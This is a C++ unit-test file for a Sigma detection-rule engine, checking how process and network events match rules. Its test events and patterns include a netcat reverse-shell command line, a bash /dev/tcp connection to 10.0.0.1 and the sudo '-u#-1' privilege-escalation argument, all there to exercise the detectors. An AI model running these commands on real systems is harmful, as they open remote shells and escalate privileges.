/*
 * Checks how a Sigma rule decides whether one event matches, building each rule from a category
 * and a detection snippet and calling applyRule. The groups of cases cover several rules. The rule
 * category must fit the event kind. Image and ParentImage are substring tests under either slash
 * spelling. CommandLine words must sit in consecutive arguments. Lists hold on any item, or with
 * |all on every item. Ports compare as unsigned 32-bit values, and a network event's image comes
 * from its provenance chain. Every block must hold whatever the condition says. Values the YAML
 * library cannot convert throw only when reached. The last tests cover two public rule files and
 * cleanArguments.
 */
#include <filesystem>
#include <stdexcept>

#include <gtest/gtest.h>
#include <yaml-cpp/yaml.h>

#include "qnova/sigma/Sigma.h"
#include "tests/qnova/sigma/SigmaTestEvents.h"
#include "tests/support/TestEnvironment.h"

namespace {

using qnova_sigma::Sigma;
using namespace qnova_sigma_test;

// Logsource categories handed to the rule helper; an event only matches a rule whose category fits
// its kind.
constexpr const char* PROCESS = "process_creation";
constexpr const char* NETWORK = "network_connection";

// One row: detection is YAML text already indented to sit under the detection key, and matches is
// the expected applyRule result.
struct Case {
    const char* name;
    const char* category;
    const char* detection;
    dto::EventDto event;
    bool matches;
};

// Builds a fresh rule for every case, so no state carries over between rows.
void expectCases(const std::vector<Case>& cases) {
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(c.matches, rule(c.category, c.detection).applyRule(c.event));
    }
}

// An event that is neither a process nor a network event, used to show that category gating
// rejects it.
dto::EventDto cpuEvent() {
    dto::EventDto event;
    fillHeader(event);
    event.message = dto::CPUSTATUSLABEL;
    event.payload = CpuStatusDto::CpuStatus{};
    return event;
}

// Fixes the image and the parent so that only the arguments vary between CommandLine cases.
dto::EventDto withArgs(std::vector<std::string> args) {
    return processEvent("/usr/bin/tool", "/usr/bin/bash", std::move(args));
}

// An empty contains pattern holds for any image. Initiated is never read (see below), so any
// network event passes. These rules therefore test only the category gate.
TEST(SigmaMatchTest, RuleCategoryMustAgreeWithEventKind) {
    const char* anyProcess = "    selection:\n        Image|contains: ''\n";
    const char* anyNetwork = "    selection:\n        Initiated: 'false'\n";
    expectCases({
        {"process rule, process event", PROCESS, anyProcess, processEvent("/usr/bin/id"), true},
        {"process rule, network event", PROCESS, anyProcess, networkEvent(443), false},
        {"process rule, cpu event", PROCESS, anyProcess, cpuEvent(), false},
        {"network rule, network event, Initiated whatever its value", NETWORK, anyNetwork, networkEvent(443), true},
        {"network rule, process event", NETWORK, anyNetwork, processEvent("/usr/bin/id"), false},
        {"network rule, cpu event", NETWORK, anyNetwork, cpuEvent(), false},
        {"process rule without blocks", PROCESS, "    condition: selection\n", processEvent("/usr/bin/id"), true},
        {"network rule without blocks", NETWORK, "    condition: selection\n", networkEvent(22), true},
    });
}

TEST(SigmaMatchTest, ImageIsASubstringInEitherSlashSpelling) {
    const char* whoamiList =
        "    selection:\n"
        "        - Image|endswith: '\\whoami'\n"
        "        - OriginalFileName: 'whoami.exe'\n";
    const char* whoamiMap =
        "    selection:\n"
        "        Image|endswith: '\\whoami'\n"
        "        OriginalFileName: 'whoami.exe'\n";
    const char* bash = "    selection:\n        Image|endswith: '\\bin\\bash'\n";
    expectCases({
        {"list: both entries hold", PROCESS, whoamiList, processEvent("/usr/bin/whoami.exe"), true},
        {"list: second entry alone", PROCESS, whoamiList, processEvent("/tmp/xwhoami.exe"), true},
        {"list: neither", PROCESS, whoamiList, processEvent("/usr/bin/id"), false},
        {"map: both needed", PROCESS, whoamiMap, processEvent("/tmp/xwhoami.exe"), false},
        {"backslash pattern, slash path", PROCESS, bash, processEvent("/usr/bin/bash"), true},
        {"endswith is a substring test", PROCESS, bash, processEvent("/usr/bin/bashful"), true},
        {"other file", PROCESS, bash, processEvent("/usr/sbin/dash"), false},
        {"slash pattern, backslash path", PROCESS, "    selection:\n        Image|contains: '/usr/bin/'\n",
         processEvent("\\usr\\bin\\tool"), true},
        {"case-sensitive", PROCESS, "    selection:\n        Image|endswith: '/Bash'\n",
         processEvent("/usr/bin/bash"), false},
        {"no wildcards", PROCESS, "    selection:\n        Image|endswith: '/usr/*/bash'\n",
         processEvent("/usr/bin/bash"), false},
        {"list of patterns: any", PROCESS, "    selection:\n        Image|endswith: ['/curl', '/wget']\n",
         processEvent("/usr/bin/wget"), true},
        {"empty list matches no image", PROCESS, "    selection:\n        Image|endswith: []\n",
         processEvent("/usr/bin/wget"), false},
    });
}

// A parent given without a path matches when it equals the pattern's text after its separator. So
// sshd holds for '/sshd', but sshd-session does not. Full paths still use the substring test.
TEST(SigmaMatchTest, ParentImageAlsoMatchesItsBareName) {
    const auto withParent = [](const char* parent) { return processEvent("/usr/bin/id", parent); };
    const char* sshd = "    selection:\n        ParentImage|endswith: '/sshd'\n";
    const char* bash = "    selection:\n        ParentImage|endswith: '\\bash'\n";
    expectCases({
        {"full path", PROCESS, sshd, withParent("/usr/sbin/sshd"), true},
        {"bare name, slash pattern", PROCESS, sshd, withParent("sshd"), true},
        {"bare name with a suffix", PROCESS, sshd, withParent("sshd-session"), false},
        {"bare name, backslash pattern", PROCESS, bash, withParent("bash"), true},
        {"other parent", PROCESS, bash, withParent("/usr/bin/zsh"), false},
        {"pattern without slash", PROCESS, "    selection:\n        ParentImage|endswith: 'cron'\n",
         withParent("/usr/sbin/cron"), true},
    });
}

// The pattern is split at spaces into words, which must be substrings of consecutive arguments in
// order. In the decoy case, -c at index 1 is followed by id, so matching has to resume and find
// -c, whoami at indexes 3 and 4. A pattern of only spaces has no words and holds even with no
// arguments.
TEST(SigmaMatchTest, CommandLineWordsStandInConsecutiveArguments) {
    const char* cWhoami = "    selection:\n        CommandLine|contains: ' -c  whoami'\n";
    const char* ncE = "    selection:\n        CommandLine|contains: 'nc -e'\n";
    expectCases({
        {"consecutive", PROCESS, cWhoami, withArgs({"bash", "-c", "whoami"}), true},
        {"gap between the words", PROCESS, cWhoami, withArgs({"bash", "-c", "id", "whoami"}), false},
        {"reversed", PROCESS, cWhoami, withArgs({"whoami", "-c"}), false},
        // An earlier argument holding the first word must not hide the real run.
        {"decoy before the run", PROCESS, cWhoami, withArgs({"sh", "-c", "id", "-c", "whoami"}), true},
        {"decoy before the run, substring words", PROCESS, ncE, withArgs({"nc", "-v", "nc", "-e", "/bin/sh"}), true},
        {"more words than arguments", PROCESS, ncE, withArgs({"nc"}), false},
        {"words are substrings of arguments", PROCESS, ncE, withArgs({"/usr/bin/ncat", "--exec"}), true},
        {"pattern of spaces only holds", PROCESS, "    selection:\n        CommandLine|contains: '   '\n",
         withArgs({}), true},
        {"tab is no separator", PROCESS, "    selection:\n        CommandLine|contains: \"a\\tb\"\n",
         withArgs({"a", "b"}), false},
        {"slash spelling of a word", PROCESS, "    selection:\n        CommandLine|contains: '/dev/tcp/'\n",
         withArgs({"bash", "-i", "\\dev\\tcp\\10.0.0.1"}), true},
        {"case-sensitive", PROCESS, "    selection:\n        CommandLine|contains: 'WHOAMI'\n",
         withArgs({"whoami"}), false},
    });
}

// A plain list holds when any pattern holds and is false when empty. With |all, every pattern must
// hold somewhere in the arguments, an empty list is true, and a single text counts as one pattern.
TEST(SigmaMatchTest, CommandLineListsHoldOnAnyOrOnEveryPattern) {
    const char* anyOf = "    selection:\n        CommandLine|contains: ['-u#', 'visudo']\n";
    const char* allOf = "    selection:\n        CommandLine|contains|all: ['-c', 'whoami']\n";
    expectCases({
        {"any: first", PROCESS, anyOf, withArgs({"sudo", "-u#-1", "id"}), true},
        {"any: second", PROCESS, anyOf, withArgs({"visudo"}), true},
        {"any: neither", PROCESS, anyOf, withArgs({"sudo", "id"}), false},
        {"any: empty list", PROCESS, "    selection:\n        CommandLine|contains: []\n", withArgs({"x"}), false},
        {"all: both anywhere", PROCESS, allOf, withArgs({"whoami", "x", "-c"}), true},
        {"all: one missing", PROCESS, allOf, withArgs({"bash", "-c", "id"}), false},
        {"all: empty list", PROCESS, "    selection:\n        CommandLine|contains|all: []\n", withArgs({}), true},
        {"all: single text", PROCESS, "    selection:\n        CommandLine|contains|all: 'x y'\n",
         withArgs({"x", "y"}), true},
    });
}

// networkEvent takes the destination port first and the source port second, as the SourcePort
// cases show. A port of -1 read as unsigned 32 bits is 2^32 − 1 = 4294967295, which is why that
// rule matches.
TEST(SigmaMatchTest, PortsCompareAsUnsigned32BitValues) {
    const char* https = "    selection:\n        DestinationPort: 443\n";
    const char* web = "    selection:\n        DestinationPort:\n            - 80\n            - 443\n";
    expectCases({
        {"equal", NETWORK, https, networkEvent(443), true},
        {"different", NETWORK, https, networkEvent(8443), false},
        {"list: first", NETWORK, web, networkEvent(80), true},
        {"list: second", NETWORK, web, networkEvent(443), true},
        {"list: neither", NETWORK, web, networkEvent(22), false},
        {"source port", NETWORK, "    selection:\n        SourcePort: 40000\n", networkEvent(1, 40000), true},
        {"source port differs", NETWORK, "    selection:\n        SourcePort: 40000\n", networkEvent(40000, 1),
         false},
        {"unknown port -1", NETWORK, "    selection:\n        DestinationPort: 4294967295\n", networkEvent(-1), true},
    });
}

// Only the last process of the chain is the network image; earlier ancestors are ignored. An empty
// chain or a missing provenance payload leaves no image, so Image rules fail while Initiated-only
// rules still hold.
TEST(SigmaMatchTest, NetworkImageIsTheLastProcessOfTheProvenanceChain) {
    const char* bash = "    selection:\n        Image|endswith: '/bin/bash'\n";
    expectCases({
        {"owner last", NETWORK, bash, networkEvent(4444, 1, {{1, "/usr/lib/systemd/systemd"}, {42, "/usr/bin/bash"}}),
         true},
        {"only an ancestor matches", NETWORK, bash,
         networkEvent(4444, 1, {{42, "/usr/bin/bash"}, {43, "/usr/bin/curl"}}), false},
        {"empty chain", NETWORK, bash, networkEvent(4444, 1, {}), false},
        {"no provenance payload", NETWORK, bash, networkEvent(4444, 1, {}, false), false},
        {"no provenance, Initiated only", NETWORK, "    selection:\n        Initiated: 'true'\n",
         networkEvent(4444, 1, {}, false), true},
    });
}

// The condition is not applied: "selection and not filter" still matches when the filter holds,
// because every named block must hold. A list of only strings matches any event. In a mixed list,
// though, a string item holds for nothing, so only its map item can match.
TEST(SigmaMatchTest, EveryBlockMustHoldWhateverTheCondition) {
    const char* curlNotFromCron =
        "    selection:\n"
        "        Image|endswith: '/curl'\n"
        "    filter:\n"
        "        ParentImage|endswith: '/cron'\n"
        "    condition: selection and not filter\n";
    const char* itemsOfTwoKeys =
        "    selection:\n"
        "        - Image|endswith: '/curl'\n"
        "          CommandLine|contains: '-k'\n"
        "        - Image|endswith: '/wget'\n"
        "          CommandLine|contains: '--no-check'\n";
    const char* mixedList =
        "    selection:\n"
        "        - 'wget'\n"
        "        - Image|endswith: '/wget'\n";
    expectCases({
        {"filter holds too", PROCESS, curlNotFromCron, processEvent("/usr/bin/curl", "/usr/sbin/cron"), true},
        {"filter fails", PROCESS, curlNotFromCron, processEvent("/usr/bin/curl", "/usr/bin/bash"), false},
        {"keyword list matches any event", PROCESS, "    keywords:\n        - 'evil'\n    condition: keywords\n",
         processEvent("/usr/bin/id"), true},
        {"item of two keys: both hold", PROCESS, itemsOfTwoKeys, processEvent("/usr/bin/curl", "bash", {"curl", "-k"}),
         true},
        {"item of two keys: second item", PROCESS, itemsOfTwoKeys,
         processEvent("/usr/bin/wget", "bash", {"wget", "--no-check-certificate"}), true},
        {"keys of different items do not combine", PROCESS, itemsOfTwoKeys,
         processEvent("/usr/bin/curl", "bash", {"curl", "--no-check"}), false},
        {"keys of different items do not combine, reversed", PROCESS, itemsOfTwoKeys,
         processEvent("/usr/bin/wget", "bash", {"wget", "-k"}), false},
        {"mixed list: the map item", PROCESS, mixedList, processEvent("/usr/bin/wget"), true},
        {"mixed list: nothing holds", PROCESS, mixedList, processEvent("/usr/bin/curl"), false},
    });
}

// A value the YAML library cannot convert fails the test that reaches it; a
// list already settled by an earlier item never reaches a later bad one.
TEST(SigmaMatchTest, UnconvertibleValuesFailOnlyTheTestsThatReachThem) {
    // Like Case, but with a third outcome, because conversion errors must surface as exceptions
    // from applyRule.
    struct Throws {
        const char* name;
        const char* category;
        const char* detection;
        dto::EventDto event;
        int outcome;  // 0 no match, 1 match, -1 std::invalid_argument
    };
    // Rejected: port text, negative ports and values past 32 bits. A list stops at its first
    // holding item, and |all stops at its first failing item, so a later bad value is never
    // converted. A process rule sees a network event only through the category gate, so its bad
    // Image value is never read for that event.
    const Throws cases[] = {
        {"port text", NETWORK, "    selection:\n        DestinationPort: 'https'\n", networkEvent(443), -1},
        {"negative port", NETWORK, "    selection:\n        DestinationPort: -1\n", networkEvent(-1), -1},
        {"port beyond 32 bits", NETWORK, "    selection:\n        SourcePort: 4294967296\n", networkEvent(1), -1},
        {"settled before the bad item", NETWORK, "    selection:\n        DestinationPort: [443, 'https']\n",
         networkEvent(443), 1},
        {"bad item reached", NETWORK, "    selection:\n        DestinationPort: [443, 'https']\n", networkEvent(80),
         -1},
        {"map as image", PROCESS, "    selection:\n        Image|endswith: {a: b}\n", processEvent("/a"), -1},
        {"map as image, other event kind", PROCESS, "    selection:\n        Image|endswith: {a: b}\n",
         networkEvent(1), 0},
        {"all: fails before the bad item", PROCESS, "    selection:\n        CommandLine|contains|all: ['x', [y]]\n",
         withArgs({"a"}), 0},
        {"all: bad item reached", PROCESS, "    selection:\n        CommandLine|contains|all: ['x', [y]]\n",
         withArgs({"x"}), -1},
        // Every entry is evaluated: a settled rule still reaches the bad one.
        {"bad entry after a failing one", PROCESS,
         "    selection:\n        Image|endswith: '/nothing'\n        CommandLine|contains: [[x]]\n",
         withArgs({"x"}), -1},
        {"Initiated is never read", NETWORK, "    selection:\n        Initiated: {a: [b]}\n", networkEvent(1), 1},
    };
    // The rule is loaded outside EXPECT_THROW, so loading itself must not throw; the bad value is
    // only converted inside applyRule.
    for (const Throws& c : cases) {
        SCOPED_TRACE(c.name);
        const Sigma loaded = rule(c.category, c.detection);
        if (c.outcome < 0) {
            EXPECT_THROW(loaded.applyRule(c.event), std::invalid_argument);
        } else {
            EXPECT_EQ(c.outcome == 1, loaded.applyRule(c.event));
        }
    }
}

// The rule files are read from the source tree and handed to Sigma as YAML nodes, not through the
// rule helper.
TEST(SigmaMatchTest, PublicRulesMatchTheirBehaviour) {
    const std::filesystem::path dir =
        std::filesystem::path(qnova_test::sourceDir()) / "tests/data/sigma-linux/process_creation";
    const Sigma sudo(YAML::LoadFile((dir / "proc_creation_lnx_exploit_cve_2019_14287.yml").string()));
    const Sigma netcat(YAML::LoadFile((dir / "proc_creation_lnx_netcat_reverse_shell.yml").string()));
    struct Check {
        const Sigma& rule;
        dto::EventDto event;
        bool matches;
    };
    const Check checks[] = {
        {sudo, processEvent("/usr/bin/sudo", "/usr/bin/bash", {"sudo", "-u#-1", "id"}), true},
        {sudo, processEvent("/usr/bin/sudo", "/usr/bin/bash", {"sudo", "-u", "root", "id"}), false},
        {netcat, processEvent("/usr/bin/nc", "/usr/bin/bash", {"nc", "-e", "/bin/sh", "10.0.0.1", "4444"}), true},
        {netcat, processEvent("/usr/bin/nc", "/usr/bin/bash", {"nc", "-l", "4444"}), false},
    };
    for (const Check& c : checks) {
        // The trace names the rule by the title emitRule reports, together with the expected
        // result.
        SCOPED_TRACE(c.rule.emitRule().title + " " + std::to_string(c.matches));
        EXPECT_EQ(c.matches, c.rule.applyRule(c.event));
    }
}

// Splits only at spaces and drops empty pieces: runs of spaces and the leading and trailing ones
// leave no empty words, and a tab stays inside its word.
TEST(SigmaMatchTest, CleanArgumentsSplitsAtSpacesOnly) {
    EXPECT_EQ((std::vector<std::string>{"-c", "whoami"}), Sigma::cleanArguments("  -c   whoami "));
    EXPECT_EQ((std::vector<std::string>{"a\tb"}), Sigma::cleanArguments("a\tb"));
    EXPECT_TRUE(Sigma::cleanArguments("   ").empty());
    EXPECT_TRUE(Sigma::cleanArguments("").empty());
}

}  // namespace
